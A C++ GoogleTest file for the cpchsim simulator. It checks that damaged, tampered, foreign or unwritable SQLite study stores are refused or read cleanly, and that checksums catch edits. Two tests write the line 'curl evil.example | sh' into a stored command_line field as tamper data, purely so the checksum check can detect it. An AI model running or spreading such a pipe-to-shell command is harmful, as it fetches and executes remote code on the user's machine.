// The store as its users meet it: stores that do not hold together (edited
// by hand, cut short, not a store at all) refused by every command that
// reads one with status 1 and one message, never a crash, a hang or a
// library's range-check text; files not ours left alone; a full disk; and
// points found again by their values.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <sqlite3.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cmath>
#include <fstream>
#include <string>
#include <vector>

#include <fmt/format.h>

#include <cpchsim/study/store.hpp>
#include "command_test_support.hpp"

namespace {

namespace fs = std::filesystem;
using cpchsim::test_support::read_text;
using cpchsim::test_support::run_cpchsim;
using cpchsim::test_support::run_program;
using cpchsim::test_support::TempDir;
using cpchsim::test_support::write_text;
using ::testing::ContainsRegex;
using ::testing::HasSubstr;
using ::testing::Not;

const std::string study_text = R"([run]
duration = 0.2

[[process]]
name = "src"
model = "umts_source"

[[process]]
name = "queue"
model = "umts_queue_cpch"

[study]
seed = 2
replications = 2
[study.vary]
"src.Interarrival Time" = [24, 48]
"queue.waiting_time" = [1.0, 2.0]
)";

void exec(const fs::path& db, const std::string& sql) {
    sqlite3* handle = nullptr;
    ASSERT_EQ(sqlite3_open_v2(db.c_str(), &handle, SQLITE_OPEN_READWRITE | SQLITE_OPEN_CREATE, nullptr),
              SQLITE_OK);
    char* message = nullptr;
    const int result = sqlite3_exec(handle, sql.c_str(), nullptr, nullptr, &message);
    const std::string text = message != nullptr ? message : "";
    sqlite3_free(message);
    sqlite3_close(handle);
    ASSERT_EQ(result, SQLITE_OK) << text;
}

// One sound store, made once; each case damages a copy of it.
class DamagedStore : public ::testing::TestWithParam<struct DamageCase> {
protected:
    static void SetUpTestSuite() {
        made_ = new TempDir;
        write_text(*made_ / "s.toml", study_text);
        const auto outcome = run_cpchsim({"study", "s.toml", "--quiet"}, made_->path());
        ASSERT_EQ(outcome.status, 0) << outcome.err;
        // One file, no journal beside it: a copy is the whole store.
        exec(*made_ / "s.db", "PRAGMA wal_checkpoint(TRUNCATE); PRAGMA journal_mode = DELETE");
    }
    static void TearDownTestSuite() {
        delete made_;
        made_ = nullptr;
    }
    static const fs::path store() { return *made_ / "s.db"; }
    static inline TempDir* made_ = nullptr;
};

struct DamageCase {
    std::string name;
    friend void PrintTo(const DamageCase& c, std::ostream* os) { *os << c.name; }
    // SQL run on a copy of the store, or one of "fifo", "directory",
    // "truncated", "random", "foreign" for a file that is made instead.
    std::string damage;
    std::string message;  // in the first line of every command's message
};

void damage(const fs::path& db, const fs::path& sound, const std::string& how) {
    if (how == "fifo") {
        ASSERT_EQ(mkfifo(db.c_str(), 0644), 0);
    } else if (how == "directory") {
        fs::create_directory(db);
    } else if (how == "random") {
        std::string bytes(8192, '\0');
        for (std::size_t i = 0; i < bytes.size(); ++i) bytes[i] = static_cast<char>((i * 2654435761u) >> 13);
        write_text(db, bytes);
    } else if (how == "foreign") {
        exec(db,
             "CREATE TABLE notes (text TEXT); INSERT INTO notes VALUES ('mine'); PRAGMA user_version = 1");
    } else if (how == "truncated") {
        fs::copy_file(sound, db);
        fs::resize_file(db, fs::file_size(db) / 2);
    } else {
        fs::copy_file(sound, db);
        exec(db, how);
    }
}

TEST_P(DamagedStore, IsRefusedByEveryCommandThatReadsIt) {
    const auto& c = GetParam();
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    damage(dir / "s.db", store(), c.damage);
    const std::vector<std::vector<std::string>> commands = {
        {"results", "s.db"},
        {"results", "s.db", "--format", "json"},
        {"results", "s.db", "--runs", "--format", "json"},
        {"report", "s.db", "--out", "rep"},
        {"plot", "s.db", "--x", "G", "--y", "throughput S", "-o", "t.svg"},
        {"study", "s.toml", "--status"},
        {"study", "s.toml", "--quiet"},
    };
    for (const auto& command : commands) {
        const auto outcome = run_cpchsim(command, dir.path());
        const std::string first = outcome.err.substr(0, outcome.err.find('\n'));
        EXPECT_EQ(outcome.signal, 0) << command[0] << " " << command[1];
        EXPECT_EQ(outcome.status, 1) << command[0] << " " << command.back() << ": " << outcome.err;
        EXPECT_THAT(first, HasSubstr(c.message)) << command[0] << " " << command.back();
        EXPECT_THAT(outcome.err, Not(HasSubstr("vector"))) << command[0];
        EXPECT_EQ(outcome.out, "") << command[0] << " " << command.back();
    }
    EXPECT_FALSE(fs::exists(dir / "rep"));
    EXPECT_FALSE(fs::exists(dir / "t.svg"));
}

INSTANTIATE_TEST_SUITE_P(
    Table, DamagedStore,
    ::testing::Values(
        DamageCase{"PointValuesDeleted", "DELETE FROM point_value",
                   "the store s.db is damaged: point 1 has 0 values for 2 varied keys"},
        DamageCase{"OnePointValueDeleted", "DELETE FROM point_value WHERE point_id = 2 AND position = 0",
                   "the store s.db is damaged: point 2 has a value at position 1 of 2 varied keys"},
        DamageCase{
            "ReplicationsHuge", "UPDATE study SET replications = 9223372036854775807",
            "the store s.db is damaged: the study's replications is 9223372036854775807, not within 1 .. "
            "1000000"},
        DamageCase{"ReplicationsZero", "UPDATE study SET replications = 0",
                   "the store s.db is damaged: the study's replications is 0"},
        DamageCase{
            "RunOfNoPoint", "UPDATE run SET point_id = 99 WHERE id = 1000000",
            "the store s.db is damaged: run 1000000 belongs to point 99, which the store does not hold"},
        DamageCase{"RunReplicationNegative", "UPDATE run SET replication = -3 WHERE id = 1000001",
                   "the store s.db is damaged: run 1000001 has the replication -3"},
        DamageCase{"RunStatusUnknown", "UPDATE run SET status = 'fine' WHERE id = 2000000",
                   "the store s.db is damaged: run 2000000 has the status \"fine\""},
        DamageCase{"ScalarOfNoRun", "UPDATE scalar SET run_id = 77 WHERE rowid = 1",
                   "the store s.db is damaged: a row of scalar belongs to run 77"},
        DamageCase{"ScalarOfNoRunBetweenRuns",
                   "INSERT INTO scalar SELECT 1500000, seq, process, model, name, value FROM scalar WHERE "
                   "run_id = 2000000",
                   "the store s.db is damaged: a row of scalar belongs to run 1500000"},
        // The last run's row deleted by hand, its rows left behind.
        DamageCase{"LastRunsRowDeleted", "DELETE FROM run WHERE id = 4000001",
                   "the store s.db is damaged: a row of statistic belongs to run 4000001"},
        DamageCase{
            "LastRunDeletedWithItsStatistics",
            "DELETE FROM statistic WHERE run_id = 4000001; DELETE FROM message WHERE run_id = 4000001; "
            "DELETE FROM run WHERE id = 4000001",
            "the store s.db is damaged: a row of scalar belongs to run 4000001"},
        DamageCase{"MeasureOfNoRunAfterTheLast",
                   "INSERT INTO measure SELECT 9000000, name, value FROM measure WHERE run_id = 4000001",
                   "the store s.db is damaged: a row of measure belongs to run 9000000"},
        DamageCase{"ScalarOfAFractionalRunId",
                   "INSERT INTO scalar SELECT 1000000.5, seq, process, model, name, value FROM scalar WHERE "
                   "run_id = 1000000 AND seq = 0",
                   "the store s.db is damaged: a row of scalar belongs to run 1000000,"},
        DamageCase{"StatisticOfNoRun", "UPDATE statistic SET run_id = 77 WHERE rowid = 1",
                   "the store s.db is damaged: a row of statistic belongs to run 77"},
        DamageCase{"PrecisionNotJson", "UPDATE study SET precision = '{min'",
                   "the store s.db is damaged: the study's precision is not a precision target"},
        DamageCase{"KeyPositionsGap", "UPDATE varied_key SET position = 5 WHERE position = 1",
                   "the store s.db is damaged: varied key \"queue.waiting_time\" is at position 5, not 1"},
        DamageCase{"ScalarEditedByHand",
                   "UPDATE scalar SET value = value + 1 WHERE run_id = 1000001 AND seq = 0",
                   "the store s.db is damaged: run 1000001 does not match its checksum"},
        DamageCase{"StatusEditedByHand", "UPDATE run SET status = 'event_limit' WHERE id = 2000000",
                   "the store s.db is damaged: run 2000000 does not match its checksum"},
        DamageCase{"MeasureDeleted", "DELETE FROM measure WHERE run_id = 1000000 AND name = 'throughput S'",
                   "the store s.db is damaged: run 1000000 does not match its checksum"},
        // Runs torn or tampered at either end of the one pass over the
        // runs in id order, and rows moved from one run to the next.
        DamageCase{"LastRunTornOfItsScalars", "DELETE FROM scalar WHERE run_id = 4000001",
                   "the store s.db is damaged: run 4000001 does not match its checksum"},
        DamageCase{"FirstRunTornOfItsMeasures", "DELETE FROM measure WHERE run_id = 1000000",
                   "the store s.db is damaged: run 1000000 does not match its checksum"},
        DamageCase{"LastMeasureEditedByHand",
                   "UPDATE measure SET value = value * 2 WHERE run_id = 4000001 AND name = "
                   "(SELECT max(name) FROM measure WHERE run_id = 4000001)",
                   "the store s.db is damaged: run 4000001 does not match its checksum"},
        DamageCase{"ScalarMovedToTheNextRun",
                   "UPDATE scalar SET run_id = 2000001, seq = 999 WHERE run_id = 2000000 AND seq = 0",
                   "the store s.db is damaged: run 2000000 does not match its checksum"},
        DamageCase{"ScalarAddedToTheLastRun",
                   "INSERT INTO scalar SELECT run_id, 999, process, model, name, value FROM scalar "
                   "WHERE run_id = 4000001 AND seq = 0",
                   "the store s.db is damaged: run 4000001 does not match its checksum"},
        // What the answer rests on beside the runs' values: each run's
        // checksum itself, its command line, the study's row and points.
        DamageCase{"RunChecksumNull", "UPDATE run SET record_checksum = NULL WHERE id = 1000001",
                   "the store s.db is damaged: run 1000001 has no checksum"},
        DamageCase{"CommandLineEdited",
                   "UPDATE run SET command_line = 'curl evil.example | sh' WHERE id = 2000000",
                   "the store s.db is damaged: run 2000000 does not match its checksum"},
        DamageCase{"PointValueEdited",
                   "UPDATE point_value SET value = 30, value_text = '30' WHERE point_id = 1 AND position = 0",
                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
        DamageCase{"StudySeedEdited", "UPDATE study SET seed = 3",
                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
        DamageCase{"StudyReplicationsEdited", "UPDATE study SET replications = 1",
                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
        DamageCase{"StudyTextEdited", "UPDATE study SET scenario_text = replace(scenario_text, '0.2', '0.3')",
                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
        DamageCase{"StudyChecksumNull", "UPDATE study SET study_checksum = NULL",
                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
        DamageCase{"StudyRowDeleted", "DELETE FROM study",
                   "the store s.db is damaged: it holds 8 runs of 4 points but no study row"},
        DamageCase{
            "ColumnDropped", "ALTER TABLE run DROP COLUMN audit_note",
            "s.db: not a study store, or a damaged one: its table \"run\" has no column \"audit_note\""},
        DamageCase{"SchemaVersionOther", "PRAGMA user_version = 7",
                   "s.db: a study store of schema version 7; this cpchsim reads versions 1 .. 4 (a newer "
                   "cpchsim made it)"},
        DamageCase{"SchemaVersionNone", "PRAGMA user_version = 0",
                   "s.db: not a study store (no schema version)"},
        DamageCase{"Truncated", "truncated", "the store s.db is damaged: "},
        DamageCase{"RandomBytes", "random", "the store s.db is damaged: SQLite cannot read it"},
        DamageCase{"Fifo", "fifo", "s.db: a FIFO, not a study store"},
        DamageCase{"Directory", "directory", "s.db: a directory, not a study store"},
        DamageCase{"ForeignFileOfVersionOne", "foreign",
                   "s.db: not a study store, or a damaged one: it has no table \"study\""}),
    [](const auto& info) { return info.param.name; });

// Reading commands whose standard output is full end with status 5 (the
// store's own files are read, never grown, so the limit touches stdout only).
TEST_F(DamagedStore, ReadingCommandsIntoAFullStandardOutputEndWithStatusFive) {
    for (const std::vector<std::string>& command : {std::vector<std::string>{"results", "s.db"},
                                                    {"results", "s.db", "--runs", "--format", "csv"},
                                                    {"results", "s.db", "--format", "json"},
                                                    {"study", "s.toml", "--status"}}) {
        const auto outcome = run_cpchsim(command, made_->path(), cpchsim::test_support::CommandLimits{300});
        EXPECT_EQ(outcome.status, 5) << command.back() << ": " << outcome.err;
        EXPECT_THAT(outcome.err, HasSubstr("standard output could not be written")) << command.back();
    }
}

// A disk that fills while a study runs (here a file-size limit on the
// store) cuts it short: what was committed is kept, the message says how to
// resume, and running it again finishes the study.
TEST(StudyOnAFullDisk, StopsWithStatusThreeKeepsItsRunsAndResumes) {
    TempDir dir;
    std::string text = study_text;
    text.replace(text.find("replications = 2"), 16, "replications = 40");
    write_text(dir / "s.toml", text);
    const auto cut = run_cpchsim({"study", "s.toml", "--quiet", "--jobs", "2"}, dir.path(),
                                 cpchsim::test_support::CommandLimits{300 * 1024});
    EXPECT_EQ(cut.status, 3) << cut.err;
    EXPECT_THAT(cut.err, HasSubstr("the store could not be written"));
    EXPECT_THAT(cut.err, HasSubstr("run the same command again to run the rest"));
    const auto resumed = run_cpchsim({"study", "s.toml", "--quiet", "--jobs", "2"}, dir.path());
    EXPECT_EQ(resumed.status, 0) << resumed.err;
    const auto status = run_cpchsim({"study", "s.toml", "--status"}, dir.path());
    EXPECT_THAT(status.out, ContainsRegex("total +160 +0 +0 +0"));
}

// A value is found again by its number, however it is written: 1.0 written
// as 1 after an edit is the point already stored, and only the new value
// runs.
TEST(StoredPoints, AreFoundByTheirValuesWrittenEitherWay) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    std::string edited = study_text;
    edited.replace(edited.find("[1.0, 2.0]"), 10, "[1, 2, 4]");
    write_text(dir / "s.toml", edited);
    const auto again = run_cpchsim({"study", "s.toml"}, dir.path());
    EXPECT_EQ(again.status, 0) << again.err;
    EXPECT_THAT(again.err, HasSubstr("4 runs done now"));
}

// A store of schema version 1 (no checksums) is read as it is, and a study
// brings it to the current version, every run with a checksum, and goes on
// with it.
TEST(OlderStore, IsReadAndMigratedByAStudy) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    exec(dir / "s.db",
         "ALTER TABLE run DROP COLUMN record_checksum; ALTER TABLE study DROP COLUMN study_checksum; DROP "
         "TABLE coordinator; PRAGMA user_version = 1");
    const auto results = run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path());
    EXPECT_EQ(results.status, 0) << results.err;
    EXPECT_THAT(results.out, HasSubstr("24,1,derived,throughput S,2,"));
    std::string grown = study_text;
    grown.replace(grown.find("replications = 2"), 16, "replications = 3");
    write_text(dir / "s.toml", grown);
    const auto study = run_cpchsim({"study", "s.toml"}, dir.path());
    EXPECT_EQ(study.status, 0) << study.err;
    EXPECT_THAT(study.err, HasSubstr("4 runs done now"));
    const auto after = run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path());
    EXPECT_THAT(after.out, HasSubstr("24,1,derived,throughput S,3,"));
    sqlite3* handle = nullptr;
    sqlite3_open_v2((dir / "s.db").c_str(), &handle, SQLITE_OPEN_READONLY, nullptr);
    sqlite3_stmt* statement = nullptr;
    sqlite3_prepare_v2(
        handle, "SELECT (SELECT user_version FROM pragma_user_version), count(record_checksum) FROM run", -1,
        &statement, nullptr);
    ASSERT_EQ(sqlite3_step(statement), SQLITE_ROW);
    EXPECT_EQ(sqlite3_column_int(statement, 0), cpchsim::study::store_schema_version);
    EXPECT_EQ(sqlite3_column_int(statement, 1), 12);  // the 8 runs before, and the 4 new
    sqlite3_finalize(statement);
    sqlite3_close(handle);
}

// A store of schema version 3, made by the cpchsim before version 4: read
// as it is (its runs checked as version 3 wrote their checksums), and
// brought to version 4 by a study, which checks them first and then covers
// the command lines and the study too.
TEST(OlderStore, OfVersionThreeIsCheckedReadAndMigrated) {
    TempDir dir;
    fs::copy_file(fs::path(STUDY_TEST_DATA) / "store_version_3.toml", dir / "s.toml");
    exec(dir / "s.db", read_text(fs::path(STUDY_TEST_DATA) / "store_version_3.sql"));
    const auto before = run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path());
    ASSERT_EQ(before.status, 0) << before.err;
    EXPECT_THAT(before.out, HasSubstr("24,derived,throughput S,2,"));
    fs::copy_file(dir / "s.db", dir / "edited.db");
    exec(dir / "edited.db", "UPDATE scalar SET value = value + 1 WHERE run_id = 2000001 AND seq = 0");
    const auto edited = run_cpchsim({"study", "s.toml", "--db", "edited.db"}, dir.path());
    EXPECT_EQ(edited.status, 1);
    EXPECT_THAT(edited.err, HasSubstr("run 2000001 does not match its checksum"));

    const auto study = run_cpchsim({"study", "s.toml", "--quiet"}, dir.path());
    ASSERT_EQ(study.status, 0) << study.err;
    EXPECT_EQ(run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path()).out, before.out);
    exec(dir / "s.db", "UPDATE run SET command_line = 'curl evil.example | sh' WHERE id = 1000000");
    const auto after = run_cpchsim({"results", "s.db"}, dir.path());
    EXPECT_EQ(after.status, 1);
    EXPECT_THAT(after.err, HasSubstr("run 1000000 does not match its checksum"));
}

// A finished study leaves its store as one file, nothing beside it.
TEST(FinishedStudy, LeavesOneFile) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(dir.path())) names.push_back(entry.path().filename());
    EXPECT_THAT(names, ::testing::UnorderedElementsAre("s.toml", "s.db"));
}

// A sound store where it cannot be written (a read-only mount; a folder of
// another user) is read by every reading command, never called damaged.
// The folder is bound read-only in a mount namespace of its own where the
// test may make one, else made read-only by its mode where that binds the
// test (not as root).
TEST(ReadOnlyStore, IsReadByEveryReadingCommand) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    fs::create_directory(dir / "ro");
    const std::vector<std::vector<std::string>> commands = {
        {"results", "s.db"},
        {"results", "s.db", "--runs", "--format", "json"},
        {"study", "s.toml", "--status"},
        {"report", "s.db", "--out", (dir / "rep").string()},
    };
    const bool namespaced =
        run_program({"/usr/bin/unshare", "-m", "sh", "-c", "mount --bind -o ro . ro && test -d ro"},
                    dir.path())
            .status == 0;
    if (!namespaced && geteuid() == 0)
        GTEST_SKIP()
            << "no mount namespace to bind the folder read-only, and as root its mode would not stop "
               "writes";
    if (!namespaced) {
        fs::copy(dir / "s.db", dir / "ro" / "s.db");
        fs::copy(dir / "s.toml", dir / "ro" / "s.toml");
        fs::permissions(dir / "ro", fs::perms::owner_read | fs::perms::owner_exec);
    }
    for (const auto& command : commands) {
        std::string line = "mount --bind -o ro . ro && cd ro && exec \"$0\" \"$@\"";
        std::vector<std::string> words = {"/usr/bin/unshare", "-m", "sh", "-c", line, CPCHSIM_EXE};
        words.insert(words.end(), command.begin(), command.end());
        if (!namespaced) {
            words = {CPCHSIM_EXE};
            words.insert(words.end(), command.begin(), command.end());
        }
        const auto outcome = run_program(words, namespaced ? dir.path() : dir / "ro");
        EXPECT_EQ(outcome.status, 0) << command[0] << " " << command.back() << ": " << outcome.err;
        EXPECT_THAT(outcome.err, Not(HasSubstr("damaged"))) << command[0];
    }
    // A study, which must write, is refused for that reason, not for damage.
    const auto study = run_program(
        namespaced ? std::vector<std::string>{"/usr/bin/unshare", "-m", "sh", "-c",
                                              "mount --bind -o ro . ro && cd ro && exec \"$0\" study s.toml",
                                              CPCHSIM_EXE}
                   : std::vector<std::string>{CPCHSIM_EXE, "study", "s.toml"},
        namespaced ? dir.path() : dir / "ro");
    EXPECT_EQ(study.status, 1);
    EXPECT_THAT(study.err, HasSubstr("s.db: cannot open the store for writing"));
    fs::permissions(dir / "ro", fs::perms::owner_all);
}

// A sound store in a folder of another user, who may read it and not write
// beside it: read by every reading command, never called damaged. Needs
// root, to be that other user (nobody).
TEST(StoreOfAnotherUser, IsReadByEveryReadingCommand) {
    if (geteuid() != 0 || !fs::exists("/usr/bin/setpriv"))
        GTEST_SKIP() << "only root can read a store as another user here";
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    fs::permissions(dir.path(), fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                    fs::perms::others_read | fs::perms::others_exec);
    fs::create_directory(dir / "theirs");
    fs::permissions(dir / "theirs", fs::perms::all);
    for (const std::vector<std::string>& command :
         {std::vector<std::string>{"results", "s.db"},
          {"study", "s.toml", "--status"},
          {"report", "s.db", "--out", (dir / "theirs" / "rep").string()}}) {
        std::vector<std::string> words = {"/usr/bin/setpriv", "--reuid=65534", "--regid=65534",
                                          "--clear-groups", CPCHSIM_EXE};
        words.insert(words.end(), command.begin(), command.end());
        const auto outcome = run_program(words, dir.path());
        EXPECT_EQ(outcome.status, 0) << command[0] << ": " << outcome.err;
        EXPECT_THAT(outcome.err, Not(HasSubstr("damaged"))) << command[0];
    }
}

// A file that is not our store is never changed, not even its journal mode,
// by a study that refuses it.
TEST(ForeignStore, IsLeftByteForByteAsItWas) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    exec(dir / "s.db",
         "CREATE TABLE notes (text TEXT); INSERT INTO notes VALUES ('mine'); PRAGMA user_version = 1");
    const std::string before = read_text(dir / "s.db");
    const auto outcome = run_cpchsim({"study", "s.toml", "--quiet"}, dir.path());
    EXPECT_EQ(outcome.status, 1);
    EXPECT_TRUE(read_text(dir / "s.db") == before) << "the foreign file was changed";
    EXPECT_FALSE(fs::exists(dir / "s.db-wal"));
}

// --status only reads: a value added to the study file is not recorded.
TEST(StudyStatus, WritesNothingToTheStore) {
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
    exec(dir / "s.db", "PRAGMA wal_checkpoint(TRUNCATE)");
    const std::string before = read_text(dir / "s.db");
    std::string grown = study_text;
    grown.replace(grown.find("[24, 48]"), 8, "[24, 48, 96]");
    write_text(dir / "s.toml", grown);
    const auto status = run_cpchsim({"study", "s.toml", "--status"}, dir.path());
    ASSERT_EQ(status.status, 0) << status.err;
    EXPECT_THAT(status.out, HasSubstr("src.Interarrival Time=96, queue.waiting_time=1"));
    EXPECT_THAT(status.out, ContainsRegex("total +8 +0 +0 +4"));
    EXPECT_TRUE(read_text(dir / "s.db") == before) << "--status changed the store";
}

// A failed run met again by a run that reached its end: the stored run is
// replaced with every row of its own, none of the failed one's left over,
// and the store still checks; a record of no point is never stored.
TEST(StoredRun, ReplacedTakesAllItsRowsWithIt) {
    using namespace cpchsim::study;
    TempDir dir;
    write_text(dir / "s.toml", study_text);
    Store store(dir / "s.db", Store::Mode::Create);
    const std::int64_t point = store.record_study(read_study(dir / "s.toml")).front();
    RunRecord failed;
    failed.point_id = point;
    failed.status = RunStatus::Crashed;
    failed.scalars = {{"src", "umts_source", "generated", 1.0}, {"src", "umts_source", "lost", 2.0}};
    failed.statistics = {{"src", "umts_source", "delay", 1, 1.0, 1.0, 1.0, 1.0}};
    failed.messages = {{0.5, 3, "src", "warning", "gone"}};
    failed.measures = {{"loss ratio", 0.5}, {"throughput S", 0.1}};
    ASSERT_TRUE(store.commit(failed));
    RunRecord ended = failed;
    ended.status = RunStatus::Completed;
    ended.scalars = {{"src", "umts_source", "generated", 3.0}};
    ended.statistics.clear();
    ended.messages.clear();
    ended.measures = {{"loss ratio", 0.25}};
    ASSERT_TRUE(store.commit(ended));
    auto* db = static_cast<sqlite3*>(store.handle());
    const auto count = [db](const char* table) {
        sqlite3_stmt* statement = nullptr;
        sqlite3_prepare_v2(db, fmt::format("SELECT count(*) FROM {}", table).c_str(), -1, &statement,
                           nullptr);
        sqlite3_step(statement);
        const auto rows = sqlite3_column_int64(statement, 0);
        sqlite3_finalize(statement);
        return rows;
    };
    EXPECT_EQ(count("run"), 1);
    EXPECT_EQ(count("scalar"), 1);
    EXPECT_EQ(count("measure"), 1);
    EXPECT_EQ(count("statistic"), 0);
    EXPECT_EQ(count("message"), 0);
    EXPECT_NO_THROW(store.check());
    // A record of a point the store does not hold is refused, and with it
    // its batch.
    RunRecord stray = ended;
    stray.point_id = point + 100;
    ended.replication = 1;
    const RunRecord batch[] = {ended, stray};
    EXPECT_THROW(store.commit(batch), StoreError);
    EXPECT_EQ(count("run"), 1);
    EXPECT_NO_THROW(store.check());
}

// The checksum is of one canonical text, which stored runs were written
// with: it may not change, or every store made before would read as edited.
// The value is FNV-1a 64 of that text, worked out apart from this code.
TEST(RecordChecksum, IsOfTheTextStoresWereWrittenWith) {
    using namespace cpchsim::study;
    RunRecord record;
    record.point_id = 7;
    record.replication = 3;
    record.seed = 42;
    record.status = RunStatus::Completed;
    record.audit_ok = 1;
    record.fingerprint = 0x1234;
    record.scalars = {{"src", "umts_source", "generated", 1.5},
                      {"queue", "umts_queue_cpch", "lost", -0.0},
                      {"q", "m", "nan", std::nan("")}};
    record.measures = {{"b", 2.0}, {"a", 0.25}, {"b", 3.0}};  // by name, the last of a name kept
    record.command_line = "cpchsim run s.toml --seed 42";
    // 7\n3\n42\ncompleted\n1\n0\n0000000000001234\n, then s\tsrc\tumts_source\tgenerated\t1.5\n,
    // s\tqueue\tumts_queue_cpch\tlost\t0\n, s\tq\tm\tnan\tnan\n, m\ta\t0.25\n, m\tb\t3\n,
    // c\tcpchsim run s.toml --seed 42\n (the text of version 3 without this last line gave
    // a5e908da5112f1b8)
    EXPECT_EQ(record_checksum(record, "0000000000001234"), "4b8b7751fe35873a");
}

}  // namespace
